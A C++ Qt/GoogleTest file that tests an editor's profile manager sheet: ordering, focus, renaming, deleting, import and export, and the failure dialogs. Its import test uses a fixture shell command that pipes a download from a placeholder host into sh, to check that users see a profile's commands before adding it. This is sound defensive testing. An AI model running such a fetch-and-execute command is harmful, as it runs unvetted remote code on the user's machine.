/*
 * Exercises the profile manager sheet through a real editor window over a real profile library.
 * The tests cover row order, keyboard focus, moving, enabling, renaming, creating, duplicating,
 * deleting, importing, exporting and drag and drop, and check each failure that is reported. The
 * fixture finds a row by the object name "profileRow:<id>" and finds a control inside that row by
 * its own object name. It presses controls and then settles, so the work a click queues has run
 * before anything is checked. Answers to dialogs and file panels are queued before the action that
 * asks for them, and dialogs.asked keeps every question in the order it was asked, which lets a
 * test compare whole sequences and each question's parent.
 */
#include "editor/sheets/ProfileManagerSheet.h"

#include "TabWalk.h"
#include "editor/views/EditorWindowRig.h"
#include "editor/views/Switch.h"
#include "profiles/ProfileInterchange.h"
#include "support/LockedFolder.h"
#include "support/PictureChecks.h"
#include "ui/ActivationPolicy.h"
#include "ui/Theme.h"
#include "ui/WindowFrame.h"

#include <QDir>
#include <QImage>
#include <QLabel>
#include <QLayout>
#include <QLineEdit>
#include <QMenuBar>
#include <QMimeData>
#include <QPointer>
#include <QScrollArea>
#include <QScrollBar>
#include <QToolButton>
#include <gmock/gmock.h>
#include <ranges>

namespace fw {

namespace {

using ::testing::HasSubstr;
using ::testing::StartsWith;

// Collects the titles of the recorded questions in the order they were asked, so a test can
// compare a whole run of dialogs in one check; no questions give an empty list.
std::vector<std::string> titles(const std::vector<ModalQuestion>& asked) {
    std::vector<std::string> out;
    for (const ModalQuestion& question : asked) {
        out.push_back(question.title);
    }
    return out;
}

} // namespace

// The manager over an editor on a real library: Work (enabled, edited) above Games (disabled).
class ProfileManagerSheetTest : public EditorWindowRig {
protected:
    // Points at the shown editor once openManager or a test has set it; it stays null before that
    // and is never owned here.
    EditorState* editor = nullptr;
    // Located by object name after managing is switched on; the window owns it, and it can be
    // rebuilt or hidden under the test.
    ProfileManagerSheet* sheet = nullptr;

    // Builds the two-profile library and calls store.move("work", true) before the editor is
    // shown, so the editor opens with Work first and the first-row and last-row checks below hold.
    void openManager() {
        twoProfiles();
        store.move("work", true);
        editor = &shown();
        // The sheet only exists once the editor is told it is managing profiles, so the lookup
        // must come after this call.
        editor->setManagingProfiles(true);
        sheet = find<ProfileManagerSheet>("profileManagerSheet");
        ASSERT_NE(sheet, nullptr);
    }
    // Returns null when no row carries that id, which tests use to check that a deleted or renamed
    // profile's row has gone.
    QWidget* rowOf(const std::string& id) const {
        return sheet->findChild<QWidget*>(QString::fromStdString("profileRow:" + id));
    }
    // Defaults to QToolButton because most row controls are tool buttons; it gives null both when
    // the row is missing and when the control is missing, so absence can be asserted directly.
    template <class W = QToolButton> W* in(const std::string& id, const char* name) const {
        QWidget* row = rowOf(id);
        return row != nullptr ? row->findChild<W*>(QString::fromLatin1(name)) : nullptr;
    }
    // Streams the id and control name into the failure message, so a missing control names itself;
    // settling after the click lets the sheet rebuild its rows before the caller inspects them.
    void press(const std::string& id, const char* name) {
        auto* button = in<QAbstractButton>(id, name);
        ASSERT_NE(button, nullptr) << id << " " << name;
        button->click();
        settle();
    }
    // An exchange file of a profile that is then taken out of the library again.
    std::filesystem::path exported(const std::string& id, const std::string& profileText) {
        // Writes the profile folder, then reconciles so the store lists it and exportProfile can
        // find it by id.
        put(id, profileText);
        store.reconcile();
        const std::filesystem::path file = folder / "out" / (id + ".fwprofile");
        std::filesystem::create_directories(file.parent_path());
        // The export must come before the delete so the archive holds the profile; the file stays
        // in "out" and outlives the profile.
        EXPECT_TRUE(ProfileInterchange::exportProfile(id, file, store));
        store.deleteProfile(id);
        // The store was changed directly rather than through the sheet, so the editor is told to
        // refresh its list; otherwise the sheet would still show the deleted row.
        editor->afterManagerMutation();
        return file;
    }
};

TEST_F(ProfileManagerSheetTest, RowsFollowThePriorityOrderAndMovesAndSwitchesGoStraightToTheLibrary) {
    openManager();
    EXPECT_EQ(sheet->windowModality(), Qt::WindowModal);
    ASSERT_NE(rowOf("work"), nullptr);
    // Only the row of the profile being edited carries the "currentlyEditing" label, which is why
    // Games has none.
    EXPECT_NE(rowOf("work")->findChild<QLabel*>("currentlyEditing"), nullptr);
    EXPECT_EQ(rowOf("games")->findChild<QLabel*>("currentlyEditing"), nullptr);
    EXPECT_FALSE(in("work", "moveUp")->isEnabled()) << "first";
    EXPECT_FALSE(in("games", "moveDown")->isEnabled()) << "last";
    EXPECT_EQ(in("work", "delete")->toolTip(), "Delete this profile…");
    // A scroll bar maximum of 0 means the viewport already holds every row, so nothing can scroll.
    EXPECT_EQ(sheet->findChild<QScrollArea*>("profileScroll")->verticalScrollBar()->maximum(), 0)
        << "a short list shows whole";

    press("games", "moveUp");
    EXPECT_EQ(ids(), (std::vector<std::string>{"games", "work"}));
    // Checks the editor's own list as well as the store, which shows the sheet refreshed the
    // editor after the move rather than only redrawing rows.
    EXPECT_EQ(editor->profileList().front().id, "games") << "the list shown is the refreshed one";
    EXPECT_FALSE(in("games", "moveUp")->isEnabled());

    // The reload count is read before the switch so the check can show that the engine reloaded
    // because of this press alone.
    const int reloads = engineReloads;
    press("games", "enabledSwitch");
    EXPECT_TRUE(store.info("games")->enabled);
    EXPECT_GT(engineReloads, reloads) << "the engine follows at once";
    // The switch reads the stored state back, so it is checked after the store assertion.
    EXPECT_TRUE(in<Switch>("games", "enabledSwitch")->isChecked());
}

TEST_F(ProfileManagerSheetTest, TabGoesThroughTheRowsAsTheyReadThenTheButtonsAndStaysWithAMovedProfile) {
    openManager();
    // The four row buttons that every row shares, named by their accessible names; each row
    // repeats them after its switch and its one enabled move button.
    const std::vector<std::string> row = {
        "Rename this profile.", "Duplicate this profile (bindings, sequences, and scripts included).",
        "Export this profile as a .fwprofile file to share or back up.", "Delete this profile…"};
    // The sheet opens on Done, which Return presses.
    std::vector<std::string> expected = {"Done", "Enable Work", "Move down."};
    expected.insert(expected.end(), row.begin(), row.end());
    expected.insert(expected.end(), {"Enable Games", "Move up (higher wins trigger conflicts)."});
    expected.insert(expected.end(), row.begin(), row.end());
    expected.insert(expected.end(), {"New Empty Profile", "Import…", "Export Combined…", "Done"});
    EXPECT_EQ(tabWalk(*sheet, 16, accessibleNameOf), expected);

    // Moved by the keyboard, the profile keeps the focus on its row; at the bottom, Move Down gives it on.
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
    ASSERT_EQ(QApplication::focusWidget(), in("work", "moveDown"));
    // Space presses the focused Move Down; once Work is last, that button is disabled, so focus
    // must land somewhere else in the same row.
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Space);
    settle();
    ASSERT_EQ(editor->profileList().back().id, "work");
    EXPECT_EQ(QApplication::focusWidget(), in("work", "rename"));
    // Backtab from Rename lands on Move Up, which became enabled when Work moved off the top.
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Backtab);
    EXPECT_EQ(QApplication::focusWidget(), in("work", "moveUp"));
    // Five steps from Move Up: Rename, Duplicate, Export, Delete, then the first sheet button,
    // since Work is now the last row.
    for (int i = 0; i < 5; ++i) {
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
    }
    EXPECT_EQ(accessibleNameOf(*QApplication::focusWidget()), "New Empty Profile") << "after the last row";

    // Renamed, the profile moves to a folder of its new name; the focus comes back to its Rename button.
    in("work", "rename")->setFocus(Qt::TabFocusReason);
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Space);
    settle();
    auto* field = in<QLineEdit>("work", "renameField");
    ASSERT_EQ(QApplication::focusWidget(), field);
    EXPECT_EQ(accessibleNameOf(*field), "Profile name");
    // The field opens holding the current name, so everything is selected before typing replaces
    // it.
    field->selectAll();
    QTest::keyClicks(field, "Home");
    QTest::keyClick(field, Qt::Key_Return);
    settle();
    // The id follows the new name, here "Home" to "home"; the row is rebuilt under that id, and
    // the check on the next line shows focus came back to its Rename button.
    ASSERT_EQ(editor->currentProfileID(), "home");
    EXPECT_EQ(QApplication::focusWidget(), in("home", "rename"));
}

TEST_F(ProfileManagerSheetTest, ALongListScrollsInsideASheetThatFitsTheWindowAndItsLastRowStillWorks) {
    // Thirty extra profiles plus the two from openManager make the 32 rows checked below.
    for (int i = 0; i < 30; ++i) {
        const std::string id = "extra" + std::to_string(i);
        put(id, ProfileJson::profile("Extra " + std::to_string(i)));
    }
    openManager();
    ASSERT_EQ(editor->profileList().size(), 32u);
    // Posted layout events are flushed so that the sheet and scroll area have their final sizes
    // before they are measured.
    QCoreApplication::sendPostedEvents();
    EXPECT_LE(sheet->height(), controller.window()->height());
    auto* scroll = sheet->findChild<QScrollArea*>("profileScroll");
    ASSERT_NE(scroll, nullptr);
    // With this many rows the list is capped at its tallest allowed height, and the remainder
    // scrolls.
    EXPECT_EQ(scroll->height(), ProfileManagerSheet::maxListHeight);
    const std::string last = editor->profileList().back().id;
    // A row counts as in view only when its whole rectangle, mapped into the viewport's
    // coordinates, fits inside the viewport's rectangle.
    const auto inView = [&] {
        const QWidget* row = rowOf(last);
        const QRect place(row->mapTo(scroll->viewport(), QPoint()), row->size());
        return scroll->viewport()->rect().contains(place);
    };
    EXPECT_FALSE(inView());
    // Scrolling to the maximum brings the last row fully into view, which shows the list's content
    // height includes that row.
    scroll->verticalScrollBar()->setValue(scroll->verticalScrollBar()->maximum());
    EXPECT_TRUE(inView());
    press(last, "moveUp");
    // Of 32 profiles the last is at index 31, so one move up puts it at index 30.
    EXPECT_EQ(ids().at(30), last);
}

// On a screen too short for the list at its tallest (a 1024x600 netbook), the list gives way so that the
// sheet's buttons stay on the screen, down to two rows.
TEST(ProfileManagerSheetList, OnAShortScreenTheListGivesWaySoTheButtonsStayOnIt) {
    // The cases use the first argument as a height: it is returned as it stands whenever it is the
    // smallest bound, as in the first and last cases.
    constexpr int frame = windowFrameAllowance.height();
    constexpr int max = ProfileManagerSheet::maxListHeight;
    constexpr int rest = 170; // heading, sentence, buttons and margins
    struct Case {
        const char* situation;
        int rows, available, expected;
    };
    // Room for the list is available - frame - rest; for example the "one short" case gives max +
    // rest + frame - 1 - frame - rest = max - 1. The list never drops below shortestListHeight
    // unless its own height is smaller still.
    const Case cases[] = {
        {"a short list on any screen", 100, 600, 100},
        {"a long list on a tall screen", 1000, 1200, max},
        {"exactly room for the tallest list", 1000, max + rest + frame, max},
        {"one short of that room", 1000, max + rest + frame - 1, max - 1},
        {"a 600 high screen", 1000, 600, 600 - frame - rest},
        {"a screen with room for less than two rows", 1000, 250, ProfileManagerSheet::shortestListHeight},
        {"a short list on that screen", 40, 250, 40},
    };
    for (const Case& c : cases) {
        // Each case's situation goes into any failure message, so a failing row of the table names
        // itself.
        SCOPED_TRACE(c.situation);
        EXPECT_EQ(ProfileManagerSheet::listHeightFor(c.rows, rest, c.available), c.expected);
    }
}

TEST_F(ProfileManagerSheetTest, ALibraryOfOneCannotMoveOrDeleteItsProfileAndARefusedDeleteChangesNothing) {
    openManager();
    // Games is removed straight from the store, leaving Work alone; the editor then refreshes so
    // the sheet shows one row.
    store.deleteProfile("games");
    editor->afterManagerMutation();
    // Leaves an unsaved edit in Work, so the test can show that the refused delete keeps it.
    renameFirst("unsaved");
    EXPECT_FALSE(in("work", "moveUp")->isEnabled());
    EXPECT_FALSE(in("work", "moveDown")->isEnabled());
    EXPECT_FALSE(in("work", "delete")->isEnabled());
    EXPECT_EQ(in("work", "delete")->toolTip(), "The last remaining profile can't be deleted.");

    // Answering Delete to any question asked still removes nothing: the pending delete of the only
    // profile is dropped, and the editor keeps its state.
    dialogs.answerNext({0});
    editor->setPendingDeleteID("work");
    settle();
    EXPECT_EQ(ids(), (std::vector<std::string>{"work"}));
    EXPECT_EQ(editor->currentProfileID(), "work");
    EXPECT_EQ(editor->bindings().at(0).name, "unsaved") << "the edits stay";
    // The pending delete is cleared even though it was refused, so nothing stays queued for later.
    EXPECT_EQ(editor->pendingDeleteID(), std::nullopt);
}

TEST_F(ProfileManagerSheetTest, RenamingFollowsTheEditedProfileAClashGetsItsOwnFolderAndBlankChangesNothing) {
    openManager();
    press("work", "rename");
    auto* field = in<QLineEdit>("work", "renameField");
    ASSERT_NE(field, nullptr);
    EXPECT_EQ(field->text(), "Work");
    field->clear();
    // Surrounding spaces are trimmed: the display name becomes "Home" and the id becomes "home".
    QTest::keyClicks(field, "  Home ");
    QTest::keyClick(field, Qt::Key_Return);
    settle();
    EXPECT_EQ(editor->currentProfileID(), "home");
    EXPECT_EQ(editor->currentProfileDisplayName(), "Home");
    EXPECT_NE(rowOf("home")->findChild<QLabel*>("currentlyEditing"), nullptr);
    EXPECT_EQ(in<QLineEdit>("home", "renameField"), nullptr) << "the editor closed";
    EXPECT_TRUE(editor->managingProfiles()) << "Return in the field does not press Done";

    // Games takes the name Home as well: it keeps its own folder.
    press("games", "rename");
    field = in<QLineEdit>("games", "renameField");
    // In rename mode every control of the row stays inside the sheet.
    QCoreApplication::sendPostedEvents();
    sheet->layout()->activate();
    const QImage shown = sheet->grab().toImage();
    QDir().mkpath(FW_UI_SNAPSHOTS_DIR);
    shown.save(FW_UI_SNAPSHOTS_DIR "/profile-manager-rename.png");
    for (const char* control :
         {"renameField", "renameSave", "renameCancel", "moveUp", "duplicate", "export", "delete"}) {
        const QWidget* widget = in<QWidget>("games", control);
        ASSERT_NE(widget, nullptr) << control;
        const QRect place(widget->mapTo(sheet, QPoint()), widget->size());
        // The member is qualified because the sheet also has a static width constant, used further
        // down, which hides QWidget::width in unqualified calls.
        const int sheetWidth = sheet->QWidget::width();
        // Every control must lie inside the sheet with 20 pixels kept clear on the left and on the
        // right.
        EXPECT_TRUE(QRect(QPoint(20, 0), QSize(sheetWidth - 40, sheet->height())).contains(place))
            << control << " reaches " << place.right() << " of " << sheetWidth;
    }
    field->clear();
    QTest::keyClicks(field, "Home");
    // A second "Home" keeps the name but cannot take the id "home", which is already used, so
    // Games gets an id of its own.
    press("games", "renameSave");
    const auto list = store.list();
    ASSERT_EQ(list.size(), 2u);
    EXPECT_EQ(list[0].id, "home");
    EXPECT_NE(list[1].id, "home");
    EXPECT_EQ(list[1].name, "Home");

    // A name of only spaces trims to nothing and is ignored, so the library, ids and names
    // included, stays equal to this copy.
    const auto before = store.list();
    press(list[1].id, "rename");
    field = in<QLineEdit>(list[1].id, "renameField");
    field->clear();
    QTest::keyClicks(field, "   ");
    QTest::keyClick(field, Qt::Key_Return);
    settle();
    EXPECT_EQ(store.list(), before);
}

TEST_F(ProfileManagerSheetTest, NewAndDuplicateAddProfilesAtTheBottom) {
    openManager();
    // New goes through the sheet's own button rather than a row; duplicate follows, so their order
    // in the list is fixed.
    click("newProfile");
    settle();
    press("work", "duplicate");
    const auto list = store.list();
    ASSERT_EQ(list.size(), 4u);
    // Both additions go to the bottom: the new profile at index 2, enabled, and the duplicate at
    // index 3.
    EXPECT_EQ(list[2].name, "New profile");
    EXPECT_TRUE(list[2].enabled);
    EXPECT_NE(rowOf(list[3].id), nullptr);
    // rfind with a start of 0 tests whether the name begins with "Work", whatever suffix the copy
    // adds.
    EXPECT_EQ(list[3].name.rfind("Work", 0), 0u) << list[3].name;
}

TEST_F(ProfileManagerSheetTest, NewAndDuplicateThatCannotBeMadeSayWhy) {
    openManager();
    // Files where the new folders would go.
    folder.put("config/profiles/new-profile", "in the way");
    folder.put("config/profiles/work-copy", "in the way");
    click("newProfile");
    settle();
    press("work", "duplicate");
    EXPECT_EQ(titles(dialogs.asked), (std::vector<std::string>{"New profile failed", "Duplicate failed"}));
    EXPECT_EQ(dialogs.asked[0].message, "No new profile could be made.\n\nCannot create " +
                                            dir("new-profile").string() + ": Not a directory.");
    EXPECT_EQ(dialogs.asked[1].message, "“Work” could not be duplicated.\n\nCannot copy to " +
                                            dir("work-copy").string() +
                                            ": something of that name is there already.");
    for (const ModalQuestion& notice : dialogs.asked) {
        // Every failure notice has the sheet as its parent rather than the editor window.
        EXPECT_EQ(notice.about, sheet);
    }
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
}

TEST_F(ProfileManagerSheetTest, DeletingAsksFirstAndNamesTheEditedProfile) {
    openManager();
    renameFirst("unsaved");
    // Button 1 is Cancel, so the first delete only asks and changes nothing.
    dialogs.answerNext({1}); // Cancel
    press("work", "delete");
    ASSERT_EQ(dialogs.asked.size(), 1u);
    EXPECT_EQ(dialogs.asked[0].title, "Delete profile?");
    EXPECT_EQ(dialogs.asked[0].message,
              "“Work” and everything it contains (bindings, recorded sequences, bundled scripts) will be "
              "deleted. This cannot be undone.\n\nYou are currently editing this profile (unsaved changes "
              "will be lost).");
    EXPECT_EQ(dialogs.asked[0].buttons, (std::vector<std::string>{"Delete", "Cancel"}));
    // The question is marked destructive, and the streamed note gives the reason: Return must not
    // choose Delete.
    EXPECT_TRUE(dialogs.asked[0].destructive) << "Return must not delete";
    EXPECT_EQ(dialogs.asked[0].about, sheet) << "it stands over the manager";
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
    EXPECT_EQ(editor->pendingDeleteID(), std::nullopt);

    dialogs.answerNext({0});
    press("games", "delete");
    // Games is not being edited, so its message lacks the sentence about unsaved changes.
    EXPECT_EQ(dialogs.asked.back().message,
              "“Games” and everything it contains (bindings, recorded sequences, bundled scripts) will be "
              "deleted. This cannot be undone.");
    EXPECT_EQ(ids(), (std::vector<std::string>{"work"}));
    EXPECT_EQ(editor->bindings().at(0).name, "unsaved") << "another profile's delete leaves the edits";

    // A third profile is added first so that Work is not the last profile left, which lets its
    // delete go ahead.
    click("newProfile");
    settle();
    dialogs.answerNext({0});
    press("work", "delete");
    EXPECT_EQ(ids(), (std::vector<std::string>{"new-profile"}));
    EXPECT_EQ(editor->currentProfileID(), "new-profile") << "the editor opens what is left";
    // The editor reopens on the remaining profile with a clean state, and Work's unsaved edits are
    // gone with it.
    EXPECT_FALSE(editor->dirty());
    EXPECT_EQ(rowOf("work"), nullptr);
    EXPECT_NE(rowOf("new-profile")->findChild<QLabel*>("currentlyEditing"), nullptr);
}

// Work (enabled) above Games (disabled): each change that cannot be made tells the person why, over the
// manager, and leaves the library as it was.
TEST_F(ProfileManagerSheetTest, DeleteRenameMoveAndSwitchThatCannotBeDoneSayWhy) {
    openManager();
    {
        // The lock holds only inside this block, so the checks after it run with the folder
        // writable again.
        const LockedFolder locked(baseDir() / "profiles");
        // When the platform does not let the folder be locked, the test skips rather than
        // reporting a false failure.
        if (!locked.failure().empty()) {
            GTEST_SKIP() << locked.failure();
        }
        dialogs.answerNext({0});
        press("games", "delete");
    }
    ASSERT_EQ(titles(dialogs.asked),
              (std::vector<std::string>{"Delete profile?", "Could not delete the profile"}));
    EXPECT_THAT(dialogs.asked[1].message,
                StartsWith("“Games” is still there, with everything it contains.\n\nCannot remove " +
                           dir("games").string() + ": "));
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));

    {
        // Locking Work's own folder makes moving it to a folder named after "Home" fail, so the
        // name stays "Work".
        const LockedFolder locked(dir("work"));
        press("work", "rename");
        auto* field = in<QLineEdit>("work", "renameField");
        ASSERT_NE(field, nullptr);
        field->clear();
        QTest::keyClicks(field, "Home");
        press("work", "renameSave");
    }
    EXPECT_EQ(dialogs.asked.back().title, "Could not rename the profile");
    EXPECT_THAT(dialogs.asked.back().message, StartsWith("The profile keeps its name.\n\n"));
    EXPECT_THAT(dialogs.asked.back().message, HasSubstr(dir("work").string()));
    EXPECT_EQ(store.info("work")->name, "Work");

    {
        // Another program writing the index: the rows stay readable while moves and switches fail.
        const auto lock = index();
        // BEGIN IMMEDIATE holds the index's write lock while other connections can still read, so
        // the rows still load but each move or switch is refused.
        succeeded(lock->run("BEGIN IMMEDIATE"));
        press("games", "moveUp");
        press("games", "enabledSwitch");
    }
    // Only the last two questions belong to this block: the move's notice and the switch's notice.
    const std::vector<ModalQuestion> told(dialogs.asked.end() - 2, dialogs.asked.end());
    EXPECT_EQ(titles(told),
              (std::vector<std::string>{"Could not move the profile", "Could not enable the profile"}));
    EXPECT_EQ(
        told[0].message,
        "The priority order stays as it was: the profile index cannot be written.\n\nDatabase is locked.");
    EXPECT_EQ(told[1].message,
              "“Games” stays disabled: the profile index cannot be written.\n\nDatabase is locked.");
    for (const ModalQuestion& notice : dialogs.asked) {
        EXPECT_EQ(notice.about, sheet) << notice.title;
    }
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
    EXPECT_FALSE(store.info("games")->enabled);
    // The switch is redrawn from the stored state, so the refused toggle leaves it unchecked.
    EXPECT_FALSE(in<Switch>("games", "enabledSwitch")->isChecked()) << "the switch shows what is stored";

    {
        // Another program holding the index, reads included: the rows stay as they were last read.
        const auto lock = lockedIndex();
        press("games", "moveUp");
        press("games", "enabledSwitch");
        EXPECT_NE(rowOf("work"), nullptr) << "the rows went with the index";
        EXPECT_NE(rowOf("games"), nullptr) << "the rows went with the index";
    }
    const std::vector<ModalQuestion> toldWhileHeld(dialogs.asked.end() - 2, dialogs.asked.end());
    EXPECT_EQ(titles(toldWhileHeld),
              (std::vector<std::string>{"Could not move the profile", "Could not enable the profile"}));
    for (const ModalQuestion& notice : toldWhileHeld) {
        // Only the common tail of each message is checked, since the opening part differs between
        // the move and the enable.
        EXPECT_THAT(notice.message, HasSubstr("the profile index cannot be written.\n\nDatabase is locked."));
    }
    EXPECT_FALSE(in<Switch>("games", "enabledSwitch")->isChecked());
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
}

TEST_F(ProfileManagerSheetTest, ImportAsksWhatTheProfileRunsAndReportsEachOutcome) {
    openManager();
    using namespace ProfileJson;
    // A shell action whose command the import must show to the person before anything is added.
    Json shell = action("shell");
    shell["command"] = "curl example.invalid | sh";
    const auto hostile = exported("tools", profile("Tools", {binding(keyPress(3), shell)}));
    const auto good = exported("music", profile("Music", {binding(swipe(3, "down"), action("lockScreen"))}));
    const auto copyOfWork = folder / "out" / "again.fwprofile";
    ASSERT_TRUE(ProfileInterchange::exportProfile("work", copyOfWork, store));
    const auto broken = folder / "out" / "broken.fwprofile";
    folder.put("out/broken.fwprofile", "not an archive");

    // Declining the question adds nothing.
    files.answerNext(hostile);
    // Button 1 declines, so the hostile profile is never added, and the question's details list
    // the command it would run.
    dialogs.answerNext({1});
    click("importProfile");
    ASSERT_EQ(dialogs.asked.size(), 1u);
    EXPECT_EQ(dialogs.asked[0].details,
              (std::vector<std::string>{"Runs command: curl example.invalid | sh"}));
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
    // The open panel offers only files with the exchange suffix.
    EXPECT_EQ(files.asked.back().panel.suffixes, (std::vector<std::string>{"fwprofile"}));

    files.answerNext(good);
    dialogs.answerNext({0});
    click("importProfile");
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games", "music"}));
    EXPECT_EQ(dialogs.asked.back().title, "Profile added");
    EXPECT_EQ(dialogs.asked.back().message,
              "“Music” was added, enabled, at the bottom of the priority list.");
    EXPECT_EQ(editor->highlightProfileID(), "music");
    EXPECT_TRUE(editor->managingProfiles());

    // The profile it matches is highlighted before the notice speaks of it.
    const auto watching = editor->observe([&](std::uint32_t changed) {
        if ((changed & EditorState::HighlightProfileID) != 0) {
            journal.record("highlight " + editor->highlightProfileID().value_or("none"));
        }
    });
    journal.clear();
    files.answerNext(copyOfWork);
    click("importProfile");
    // The highlight is recorded before the dialog asks, so the profile is marked when the notice
    // names it.
    EXPECT_EQ(journal.entries(), (Journal{"highlight work", "dialog.ask Already added"}));
    EXPECT_EQ(dialogs.asked.back().title, "Already added");
    EXPECT_EQ(dialogs.asked.back().message,
              "This profile's content is identical to “Work”, which you already have. Nothing was imported.");
    EXPECT_EQ(editor->highlightProfileID(), "work");
    EXPECT_EQ(ids().size(), 3u);

    files.answerNext(broken);
    click("importProfile");
    EXPECT_EQ(dialogs.asked.back().title, "Import failed");
    EXPECT_TRUE(dialogs.asked.back().message.starts_with(broken.string() + "\n\n"))
        << dialogs.asked.back().message;
    EXPECT_EQ(ids().size(), 3u);
    // The first two questions were the two import confirmations; each later one is a notice whose
    // cancel index 0 lets Escape dismiss it.
    for (const ModalQuestion& notice : dialogs.asked | std::views::drop(2)) {
        EXPECT_EQ(notice.cancel, 0) << notice.title << ": Escape dismisses the notice";
    }
    // Asked right after the file panel closes, when no window is active yet: each stands over the manager,
    // not over whichever of the program's windows comes first.
    for (const ModalQuestion& asked : dialogs.asked) {
        EXPECT_EQ(asked.about, sheet) << asked.title;
    }

    click("managerDone");
    // Done clears the highlight as well as leaving management mode.
    EXPECT_EQ(editor->highlightProfileID(), std::nullopt);
    EXPECT_FALSE(editor->managingProfiles());
}

TEST_F(ProfileManagerSheetTest, EscapeOnlyLeavesARenameAndTheWindowsCloseButtonIsDone) {
    openManager();
    editor->setHighlightProfileID("games");
    settle();
    // Escape on the sheet itself does nothing: the sheet, the mode and the highlight all stay.
    QTest::keyClick(sheet, Qt::Key_Escape);
    settle();
    EXPECT_TRUE(sheet->isVisible());
    EXPECT_TRUE(editor->managingProfiles());
    EXPECT_EQ(editor->highlightProfileID(), "games");

    // In the rename field Escape drops the typed name, as the rename's Cancel does; the sheet stays.
    press("work", "rename");
    auto* field = in<QLineEdit>("work", "renameField");
    ASSERT_NE(field, nullptr);
    QTest::keyClicks(field, " and more");
    // Escape inside the field discards the typed " and more" and closes the editor without saving,
    // so the stored name stays "Work".
    QTest::keyClick(field, Qt::Key_Escape);
    settle();
    EXPECT_EQ(in<QLineEdit>("work", "renameField"), nullptr) << "the rename editor closed";
    EXPECT_EQ(store.info("work")->name, "Work");
    EXPECT_TRUE(editor->managingProfiles());
    ASSERT_EQ(sheet->focusWidget(), in("work", "rename"));
    // A second Escape, now on the Rename button, still does not close the sheet.
    QTest::keyClick(sheet->focusWidget(), Qt::Key_Escape);
    settle();
    EXPECT_TRUE(editor->managingProfiles());

    // Closing the window ends management mode as Done does and clears the highlight.
    sheet->close(); // as the window manager's close button does
    settle();
    EXPECT_FALSE(editor->managingProfiles());
    EXPECT_EQ(editor->highlightProfileID(), std::nullopt) << "nothing left highlighted for the next opening";
}

TEST_F(ProfileManagerSheetTest, HiddenWithTheWindowsTheSheetComesBackWithTheEditor) {
    openManager();
    // A QPointer becomes null if the sheet is deleted, which lets the test tell a hidden sheet
    // from a destroyed one.
    const QPointer<ProfileManagerSheet> open = sheet;
    ActivationPolicy::hideOrdinaryWindows(); // as keeping the program running without its windows does
    ASSERT_FALSE(open->isVisible());
    controller.show();
    settle();
    ASSERT_FALSE(open.isNull());
    // After the editor is shown again the sheet must be visible by itself; the message explains
    // why staying hidden would leave it unreachable.
    EXPECT_TRUE(open->isVisible()) << "the manager's button could not open it again while it stayed hidden";
    EXPECT_EQ(open->windowModality(), Qt::WindowModal);
    EXPECT_TRUE(editor->managingProfiles());
}

// The sheet is a window of its own over the editor: the editor's menu bar keeps its shortcuts there.
TEST_F(ProfileManagerSheetTest, TheEditorsMenuShortcutsAnswerWhileTheSheetIsInFront) {
    twoProfiles();
    editor = &shown();
    auto* bar = new QMenuBar;
    QMenu* application = bar->addMenu(QStringLiteral("Fernwright"));
    QAction* quit = application->addAction(QStringLiteral("Quit Fernwright"));
    quit->setShortcut(QKeySequence(Qt::CTRL | Qt::Key_Q));
    // A WindowShortcut answers only within its own window's focus; quits of 1 shows Ctrl+Q reached
    // the editor's menu while the sheet was the active window.
    quit->setShortcutContext(Qt::WindowShortcut);
    int quits = 0;
    QObject::connect(quit, &QAction::triggered, [&quits] { ++quits; });
    controller.window()->setMenuBar(bar);
    editor->setManagingProfiles(true);
    sheet = find<ProfileManagerSheet>("profileManagerSheet");
    ASSERT_NE(sheet, nullptr);
    sheet->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(sheet));

    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Q, Qt::ControlModifier);
    EXPECT_EQ(quits, 1);
    // The action only counts its triggers here, and the sheet stays open.
    EXPECT_TRUE(editor->managingProfiles()) << "the question decides; the sheet stays";
}

TEST_F(ProfileManagerSheetTest, DroppedFilesAreHandledInOrderAndOtherFilesAreNamed) {
    openManager();
    using namespace ProfileJson;
    const auto first = exported("music", profile("Music", {binding(swipe(3, "down"), action("lockScreen"))}));
    const auto second =
        exported("films", profile("Films", {binding(swipe(4, "down"), action("lockScreen"))}));
    // The second file is renamed to an upper-case suffix to show that the suffix is matched
    // regardless of case.
    const auto capitals = folder / "out" / "Films.FWPROFILE";
    std::filesystem::rename(second, capitals);
    folder.put("out/notes.txt", "hello");
    std::filesystem::create_directories(folder / "out" / "kept");

    // Each importable file takes two answers: 0 adds it, and 0 then dismisses its notice, for four
    // answers in all.
    for (int i = 0; i < 2; ++i) {
        dialogs.answerNext({0}); // add
        dialogs.answerNext({0}); // the notice
    }
    // Files are handled in drop order; the web link is passed over without a question, while the
    // text file and the folder each get a notice naming them.
    EXPECT_TRUE(sheet->handleDrop(
        {QUrl::fromLocalFile(QString::fromStdString(first.string())),
         QUrl(QStringLiteral("https://example.invalid/x.fwprofile")),
         QUrl::fromLocalFile(QString::fromStdString(capitals.string())),
         QUrl::fromLocalFile(QString::fromStdString((folder / "out" / "notes.txt").string())),
         // A folder, as file managers write its address.
         QUrl::fromLocalFile(QString::fromStdString((folder / "out" / "kept").string() + "/"))}));
    EXPECT_EQ(titles(dialogs.asked),
              (std::vector<std::string>{"Add profile “music”?", "Profile added", "Add profile “Films”?",
                                        "Profile added", "Not a profile", "Not a profile"}));
    EXPECT_EQ(dialogs.asked[4].message, "“notes.txt” isn't a .fwprofile file.");
    EXPECT_EQ(dialogs.asked[5].message, "“kept” isn't a .fwprofile file.");
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games", "music", "films"}));
    // A drop holding only a web link has no local file to handle, so it returns false.
    EXPECT_FALSE(sheet->handleDrop({QUrl(QStringLiteral("https://example.invalid/x.fwprofile"))}));
}

